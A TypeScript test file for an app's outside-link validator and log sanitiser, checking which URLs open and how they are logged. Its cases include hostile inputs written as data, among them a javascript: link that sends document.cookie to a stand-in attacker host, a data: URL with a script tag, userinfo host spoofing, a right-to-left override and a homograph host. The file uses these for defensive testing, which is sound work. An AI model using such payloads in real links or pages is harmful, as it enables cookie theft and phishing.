import { isWebLink, linkForLog, schemeOf, webLinkHref } from './web_link';

const longLink = (length: number): string => {
  const start = 'https://orbeta.example/a?q=';
  return start + 'x'.repeat(length - start.length);
};

describe('outside links the app opens', () => {
  it.each([
    ['an https link', 'https://orbeta.example/article?id=3#top', true],
    ['an http link', 'http://orbeta.example/', true],
    ['a link with a port', 'https://orbeta.example:8443/a', true],
    ['an upper-case scheme', 'HTTPS://orbeta.example/', true],
    ['a link of exactly 2,048 characters', longLink(2048), true],
    ['a link of 2,049 characters', longLink(2049), false],
    ['a 200 KB link', longLink(200 * 1024), false],
    ['user and password', 'https://user:pass@orbeta.example/a', false],
    ['a user name only', 'https://user@orbeta.example/', false],
    ['an empty user information', 'https://@orbeta.example/', false],
    ['a host hidden behind user information', 'https://orbeta.example@evil.example/', false],
    ['an at sign in the path', 'https://orbeta.example/people/@anna', true],
    ['javascript: carrying a web link', "javascript:fetch('https://evil.example/'+document.cookie)", false],
    ['a web link after other text', "x https://orbeta.example/", false],
    ['a web link after a blank', ' https://orbeta.example/', false],
    ['a line break inside the host', 'https://orbeta.\nexample/', false],
    ['no host', 'https:///path', false],
    ['a single slash', 'https:/orbeta.example/', false],
    ['backslashes', 'https:\\\\orbeta.example\\', false],
    ['data:', 'data:text/html,<script>alert(1)</script>', false],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;end', false],
    ['tel:', 'tel:+4912345', false],
    ['file:', 'file:///etc/hosts', false],
    ['mailto:', 'mailto:support@orbeta.example', false],
    ['an app scheme', 'orbeta://store', false],
    ['an empty text', '', false],
    ['a right-to-left override in the path', 'https://orbeta.example/invoice\u202Efdp.exe', false],
    ['a zero-width space in the host', 'https://orb\u200Beta.example/', false],
    ['a backslash in the path', 'https://orbeta.example/a\\b', false],
  ])('%s: %p opens: %p', (_case, url, opens) => {
    expect(isWebLink(url)).toBe(opens);
  });

  it.each([
    ['a plain link as it is', 'https://orbeta.example/a?q=1', 'https://orbeta.example/a?q=1'],
    ['a host of another script as its xn-- name', 'https://оrbeta.example/', 'https://xn--rbeta-iye.example/'],
    ['an upper-case host in lower case', 'HTTPS://ORBETA.example', 'https://orbeta.example/'],
    ['a refused link as nothing', 'https://orbeta.example/\u202E', undefined],
  ])('opens %s', (_case, url, href) => {
    expect(webLinkHref(url)).toBe(href);
  });
});

describe('links in log lines', () => {
  it.each([
    ['https://user:pass@orbeta.example/orders?email=anna%40example.com#x', 'https://orbeta.example'],
    ['http://orbeta.example:8080/a/b?token=abc', 'http://orbeta.example'],
    ['javascript:alert(document.cookie)', 'javascript:'],
    ['tel:+4912345', 'tel:'],
    ['not a link at all', '(none):'],
  ])('%p is logged as %p', (url, logged) => {
    expect(linkForLog(url)).toBe(logged);
  });

  it('names the scheme only when asked for it', () => {
    expect(schemeOf('Intent://scan')).toBe('intent');
  });
});
